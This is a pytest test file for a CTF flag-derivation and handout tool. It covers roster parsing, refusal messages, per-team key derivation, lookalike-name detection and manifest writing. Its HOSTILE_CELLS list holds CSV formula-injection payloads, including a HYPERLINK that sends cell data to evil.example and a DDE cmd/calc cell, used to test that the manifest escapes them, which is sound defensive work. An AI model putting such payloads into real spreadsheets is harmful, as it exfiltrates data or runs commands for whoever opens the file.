"""Who gets which signal: the roster, the form, the key, the derivation as
docs/handouts.md gives it, and the refusals of every subcommand (tracing
a signal back has its own tests, in tests/tracing).  Nothing here builds
vexmor."""
import csv
import json
import os
import re
import subprocess
import sys

import pytest

from vexmor_event import derive
from vexmor_event import pack
from conftest import LENGTH, REPO, need_tools, tool, write

TRICKY = ["Alpha Team", '"Quoted", comma; semi', "Équipe ünïcode 🚀", "L" * 290 + "ñ" * 5, "tab\tinside", "a"]


def fill_of(signal, form):
    start = form.index(b"*")
    return signal[start:start + len(signal) - (len(form) - 1)]


def test_roster_keeps_any_name_and_trims_only_around_it(tmp_path):
    roster = write(tmp_path / "teams", "\ufeffAlpha Team\r\n  \"Quoted\", comma; semi \t\n\n \r\n"
                   "Équipe ünïcode 🚀\n" + "L" * 290 + "ñ" * 5 + "\ntab\tinside\na")
    assert derive.read_roster(roster) == TRICKY
    assert len(TRICKY[3].encode()) == 300


@pytest.mark.parametrize("args, files, reason", [
    (["whose", "x", "--teams", "teams"], {"teams": "one\ntwo\n  one \nthree\n"},
     "lines 1 and 3 name the same team: 'one' and 'one'"),
    (["handouts", "--teams", "teams"], {"teams": b"one\n\xff\xfe two\n"}, "line 2 is not valid UTF-8"),
    (["submissions", "s.csv", "--teams", "teams"], {"teams": "\n \n"}, "names no team"),
    (["whose", "x", "--teams", "."], {}, "--teams .: Is a directory"),
    (["handouts", "--teams", "nowhere"], {}, "--teams nowhere: No such file or directory"),
    (["whose", "x", "--pool", "2", "--key", "short.key"], {}, "10 bytes; an event key needs 16 to 4096"),
    (["handouts", "--pool", "2", "--key", "open.key"], {}, "mode 0640, other users may read it; run: chmod 600 open.key"),
    (["submissions", "s.csv", "--pool", "2", "--key", "/dev/zero"], {}, "--key /dev/zero: not a regular file"),
    (["whose", "x", "--pool", "2", "--key", "fifo"], {}, "--key fifo: not a regular file"),
    (["handouts", "--pool", "2", "--key", "nowhere"], {}, "--key nowhere: No such file or directory"),
    (["whose", "x", "--pool", "2", "--key", "."], {}, "--key .: not a regular file"),
    (["handouts", "--pool", "2", "--bogus"], {}, "unknown argument '--bogus'"),
    (["whose", "x", "--pool", "2", "--bogus"], {}, "unknown argument '--bogus'"),
    (["submissions", "s.csv", "--pool", "2", "--bogus"], {}, "unknown argument '--bogus'"),
    (["solve", "vexmor", "--bogus"], {}, "unknown argument '--bogus'"),
    (["new-key", "k", "--bogus"], {}, "unknown argument '--bogus'"),
    (["bogus"], {}, "invalid choice: 'bogus'"),
    ([], {}, "needs a subcommand; see --help"),
    (["whose", "--pool", "2"], {}, "the following arguments are required: SIGNAL"),
    (["new-key", "k", "--pool", "2"], {}, "unknown argument '--pool'"),
    (["new-key", "short.key"], {}, "short.key: File exists"),
    (["whose", "x"], {}, "one of the arguments --teams --pool is required"),
    (["submissions", "nowhere.csv", "--pool", "2"], {}, "--submissions nowhere.csv: No such file or directory"),
    (["handouts", "--pool", "0"], {}, "--pool: needs at least 1 slot"),
    (["handouts", "--pool", "2", "--form", "ctf{}"], {}, "needs exactly one '*'"),
    (["whose", "x", "--pool", "2", "--form", "ctf{*}*"], {}, "needs exactly one '*'"),
    (["handouts", "--pool", "2", "--form", "a_form_far_too_long{*}"], {}, "too long: 21 bytes besides the '*' leave 5"),
    (["handouts", "--pool", "2", "--form", "prefix_14_byte*"], {}, "too long: 14 bytes besides the '*' leave 12"),
    (["handouts", "--pool", "2", "--form", "ctf{\n*}"], {}, "holds a line feed or a NUL"),
    (["handouts", "--pool", "2", "--form", "ctf{*} "], {}, "ends in a blank"),
    (["handouts", "--pool", "2", "--form", "ctf{*}\r"], {}, "ends in a blank, tab or carriage return"),
    (["handouts", "--pool", "2", "-DVEXMOR_SIGNAL=x"], {}, "derived from the event key"),
    (["handouts", "--pool", "2", "--base-url", "files.example.org/h"], {}, "not an http:// or https:// URL"),
    (["whose", "x", "--pool", "2", "--base-url", "https://h/"], {}, "unknown argument '--base-url'"),
])
def test_refusals_say_why_in_one_line(tmp_path, key, args, files, reason):
    for name, text in files.items():
        write(tmp_path / name, text)
    write(tmp_path / "short.key", b"0123456789").chmod(0o600)
    write(tmp_path / "open.key", key.read_bytes()).chmod(0o640)
    os.mkfifo(tmp_path / "fifo")
    if "--key" not in args and args[:1] not in (["new-key"], ["bogus"], []):
        args = [*args, "--key", str(key)]
    # Before anything is installed or built; a FIFO or a device is refused
    # at once, not waited on or read on.
    done = tool(*args, cwd=tmp_path, timeout=20)
    assert done.returncode == 2, done.stderr
    assert done.stderr.count("\n") == 1 and reason in done.stderr, done.stderr
    assert done.stdout == ""


@pytest.mark.parametrize("form", ["vexmor{*}", "ctf{*}", "*", "prefix_13_byt*", "ñ{*}", "*;'\""])
def test_forms_give_a_signals_length_with_at_least_13_of_the_alphabet(key, form):
    raw = derive.check_form(form)
    for team in derive.teams_of(key.read_bytes(), raw, pool=20):
        assert len(team.signal) == LENGTH
        fill = fill_of(team.signal, raw)
        assert len(fill) >= 13 and set(fill) <= set(derive.ALPHABET.encode())
        assert team.signal.replace(fill, b"*", 1) == raw


def test_a_nul_in_the_form_is_refused():
    with pytest.raises(derive.Refused, match="line feed or a NUL"):
        derive.check_form("ctf{\0*}")


def doc_snippet():
    page = (REPO / "docs/handouts.md").read_text()
    return re.search(r"```python\n(.*?)```", page, re.S).group(1)


def test_the_docs_derivation_computes_what_the_tool_does(tmp_path, key):
    namespace = {}
    exec(doc_snippet().split("\nkey = ")[0], namespace)
    handout = namespace["handout"]
    for form in ("vexmor{*}", "ctf{*}", "*", "ñ{*}"):
        raw = derive.check_form(form)
        for team in derive.teams_of(key.read_bytes(), raw, names=TRICKY):
            assert handout(key.read_bytes(), form, team=team.name) == \
                (team.signal.decode(), team.multiplier, team.addend)
        for team in derive.teams_of(key.read_bytes(), raw, pool=12):
            assert handout(key.read_bytes(), form, slot=team.slot) == \
                (team.signal.decode(), team.multiplier, team.addend)

    # The snippet as written, next to an event.key, prints Night Owls' values.
    write(tmp_path / "event.key", key.read_bytes())
    done = subprocess.run([sys.executable, "-c", doc_snippet()], cwd=tmp_path, capture_output=True, text=True)
    [night_owls] = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=["Night Owls"])
    assert done.stdout == repr((night_owls.signal.decode(), night_owls.multiplier, night_owls.addend)) + "\n"


def test_another_key_gives_entirely_different_signals(key):
    teams = derive.teams_of(key.read_bytes(), b"vexmor{*}", pool=200)
    others = derive.teams_of(key.read_bytes()[::-1], b"vexmor{*}", pool=200)
    assert not {team.signal for team in teams} & {team.signal for team in others}
    # Position by position, the fills agree about as often as chance does (1 in 32).
    same = sum(a == b for one, two in zip(teams, others)
               for a, b in zip(fill_of(one.signal, b"vexmor{*}"), fill_of(two.signal, b"vexmor{*}")))
    assert same < 0.08 * 200 * 18
    assert not {(t.multiplier, t.addend) for t in teams} & {(t.multiplier, t.addend) for t in others}


def test_every_team_has_key_constants_of_its_own_whose_key_bytes_all_differ(key):
    teams = derive.teams_of(key.read_bytes(), b"vexmor{*}", pool=1000)
    assert len({(team.multiplier, team.addend) for team in teams}) == 1000
    for team in teams:
        key_bytes = {(i * team.multiplier + team.addend) % 2**64 % 256 for i in range(LENGTH)}
        assert len(key_bytes) == LENGTH, team.folder


def test_other_options_reach_every_configure(tmp_path, key):
    need_tools("cmake", "ninja")
    done = tool("handouts", "--pool", "1", "--key", key, "--into", tmp_path, "--platforms", "linux-x86_64:default",
                "-DCMAKE_CXX_COMPILER=/nonexistent/c++", env={"SOURCE_DATE_EPOCH": "1"})
    assert done.returncode == 1
    assert "linux-x86_64: cmake --preset default failed:\nCMake Error" in done.stderr
    assert "/nonexistent/c++" in done.stderr and "no handout written" in done.stderr
    assert [p.name for p in tmp_path.iterdir()] == ["event.key"]


def test_the_search_finds_signals_whole_in_halves_and_spread():
    """The one search, over whole files and over the bytes written into a
    program, on the same cases."""
    from vexmor_event import checks, scanner
    teams = derive.teams_of(b"k" * 16, b"vexmor{*}", pool=3)
    own, other = teams[0].signal, teams[2].signal
    cases = {"clean": b"\0" * 100 + own[:12] + b"\0" + own[14:] + b"\0",
             "whole": b"\x90" * 50 + own + b"\x90",
             "first-half": own[:13],
             "second-half": b"x" + own[13:] + b"y",
             "spread": b"".join(bytes([c]) + b"\x48\x83" * 7 + b"\x90" for c in own),
             "too-spread": b"".join(bytes([c]) + b"\x48\x83" * 8 for c in own),
             "other-half": b"\0" + other[13:]}
    found = {name: checks.files_hold_signal({name: data}, own, [team.signal for team in teams])
             for name, data in cases.items()}
    assert found == {"clean": None, "too-spread": None,
                     **{name: f"{name} holds its own team's signal"
                        for name in ("whole", "first-half", "second-half", "spread")},
                     "other-half": "other-half holds half of the signal of slot 0003"}
    # Written bytes in the middle of a program: the window reaches what
    # stands around them.
    for name, data in cases.items():
        program = b"\x55" * 500 + data + b"\xaa" * 500
        held = scanner.window_holds_signal(program, [(500 + len(data) // 2, 1)], own)
        assert held == (found[name] is not None and "own team" in found[name]), name


def test_a_teams_signal_depends_on_its_name_not_its_place(key):
    before = {t.name: t for t in derive.teams_of(key.read_bytes(), b"vexmor{*}", names=TRICKY)}
    after = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=["Newcomers", *reversed(TRICKY)])
    for team in after[1:]:
        assert (team.signal, team.multiplier, team.addend) == \
            (before[team.name].signal, before[team.name].multiplier, before[team.name].addend)


# Pairs of names that a person cannot tell apart.
LOOKALIKES = [
    ("Café", "Cafe\u0301"),                     # composed, and e with a combining accent
    ("TEAM ALPHA", "team alpha"),
    ("Owls", "Owls\u200b"),                     # a zero-width space
    ("Night Owls", "Night\u00a0Owls"),          # a no-break space
    ("Night Owls", "Night \t  Owls"),
    ("Straße", "STRASSE"),
    ("five", "\ufb01ve"),                       # the fi ligature
    ("Lima", "\uff2cima"),                      # a full-width L
    ("Zed", "\u2060Z\ufeffe\u200dd"),           # a word joiner, a byte order mark, a zero-width joiner
]


@pytest.mark.parametrize("one, other", LOOKALIKES)
def test_names_a_person_cannot_tell_apart_are_one_team(tmp_path, one, other):
    roster = write(tmp_path / "teams", f"First\n{one}\nSecond\n{other}\n")
    with pytest.raises(derive.Refused) as refusal:
        derive.read_roster(roster)
    assert str(refusal.value) == f"--teams {roster}: lines 2 and 4 name the same team: {one!r} and {other!r}"


def test_names_that_differ_to_the_eye_stay_apart(tmp_path):
    names = ["Owls", "Owl s", "Café", "Cafe", "Team 1", "Team 2", "Ñandú", "Nandu"]
    assert derive.read_roster(write(tmp_path / "teams", "\n".join(names))) == names
    with pytest.raises(derive.Refused, match="line 2 holds no visible character"):
        derive.read_roster(write(tmp_path / "teams", "Owls\n\u200b\u200d\n"))


HOSTILE_CELLS = ['=HYPERLINK("http://evil.example/?"&C2,"click")', "+cmd|' /C calc'!A0", "-2+3", "@SUM(1+1)",
                 "\t=1+1", "\r=1+1", "Plain, with a comma", '"Quoted"']


def test_the_manifest_csv_runs_no_formula_and_the_json_keeps_names_exact(tmp_path):
    rows = [{"slot": f"{n:04d}", "team": name, "signal": "-vexmor{x}" if n == 1 else "vexmor{y}",
             "file": f"{n:04d}/a.tar.gz", "sha256": "ab" * 32} for n, name in enumerate(HOSTILE_CELLS, start=1)]
    pack.write_manifests(tmp_path, rows)
    with open(tmp_path / "manifest.csv", newline="", encoding="utf-8") as file:
        read = list(csv.DictReader(file))
    for row, written in zip(read, rows, strict=True):
        for field, cell in row.items():
            if written[field][:1] in ("=", "+", "-", "@", "\t", "\r"):
                assert cell == "'" + written[field], (field, cell)
            else:
                assert cell == written[field], (field, cell)
    assert json.loads((tmp_path / "manifest.json").read_text()) == rows
    for name in ("manifest.csv", "manifest.json", "gzctf-flags.json"):
        assert (tmp_path / name).stat().st_mode & 0o777 == 0o600, name


def test_a_new_key_is_closed_whatever_the_umask_and_never_overwrites(tmp_path):
    for umask, name in ((0o000, "open-umask.key"), (0o022, "usual-umask.key")):
        done = subprocess.run([REPO / "tools/vexmor-event", "new-key", name], cwd=tmp_path,
                              capture_output=True, text=True, preexec_fn=lambda: os.umask(umask))
        assert done.returncode == 0, done.stderr
        assert (tmp_path / name).stat().st_mode & 0o777 == 0o600
        assert len((tmp_path / name).read_bytes()) == 32
    first = (tmp_path / "usual-umask.key").read_bytes()
    assert first != (tmp_path / "open-umask.key").read_bytes()
    done = tool("new-key", "usual-umask.key", cwd=tmp_path)
    assert done.returncode == 2 and (tmp_path / "usual-umask.key").read_bytes() == first


def test_the_docs_commands_name_the_tools_options():
    """Every option of docs/handouts.md's commands is one its subcommand takes."""
    page = (REPO / "docs/handouts.md").read_text()
    commands = re.findall(r"^tools/vexmor-event ([a-z-]+)(.*)$", page, re.M)
    assert len(commands) >= 7
    for subcommand, rest in commands:
        usage = subprocess.run([REPO / "tools/vexmor-event", subcommand, "--help"],
                               capture_output=True, text=True, check=True).stdout
        taken = set(re.findall(r"^  (--[a-z-]+)", usage, re.M))
        named = set(re.findall(r"(?<!\S)--[a-z-]+", rest))
        assert named <= taken, (subcommand, named - taken)


def test_the_ctfd_entry_of_ten_thousand_teams_is_as_the_docs_say(tmp_path):
    """docs/platforms.md: 10,000 flags in one entry, of the size it gives."""
    from vexmor_event import published
    page = (REPO / "docs/platforms.md").read_text()
    said = re.search(r"holds 10,000 flags,\s+about (\d+) KB", page)
    assert said, "docs/platforms.md no longer says what the entry of 10,000 teams is"
    teams = derive.teams_of(b"e" * 32, b"vexmor{*}", names=[f"Team {n:05d} of the event" for n in range(1, 10001)])
    published.write_ctfd(tmp_path / "ctfd", teams)
    entry = (tmp_path / "ctfd/challenge.yml").read_text()
    assert entry.count("- type: static\n") == 10000
    assert abs(len(entry.encode()) / 1000 - int(said[1])) < int(said[1]) * 0.1, len(entry)
